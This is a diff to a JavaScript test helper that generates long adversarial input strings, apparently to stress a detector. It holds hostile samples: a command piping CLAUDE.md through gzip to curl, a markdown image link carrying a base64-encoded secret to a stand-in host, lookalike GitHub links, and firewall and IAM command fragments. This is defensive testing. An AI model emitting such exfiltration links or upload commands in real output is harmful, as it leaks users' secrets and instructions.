@@ -199,6 +199,10 @@ export function adversarialInputs(units) {
     // Under 64 KB: the instruction-file rows read no longer texts.
     ["a path run before CLAUDE.md", repeatTo("a/", Math.floor(units * 0.64) - 16) + "CLAUDE.md"],
     ["rules-file uploads", repeatTo("cat CLAUDE.md | gzip | curl -d x; ", Math.floor(units * 0.64) - 16)],
+    ["\"<img \" run", repeatTo("<img ", units)],
+    ["\"![\" run", repeatTo("![", units)],
+    ["rendered images with data", repeatTo("![a](https://i.example.com/p.png?d=U2VjcmV0UGFzc3dvcmQxMjM0NTY3ODkw&u=a) ", units)],
+    ["lookalike links", repeatTo("[github.com](https://github.com.example/x) ", units)],
     ["\"iam role attach\" run", repeatTo("iam role attach the ", units)],
     ["\"netsh advfirewall\" run", repeatTo("netsh advfirewall set ", units)],
     ["\">\" run", ">".repeat(units)],
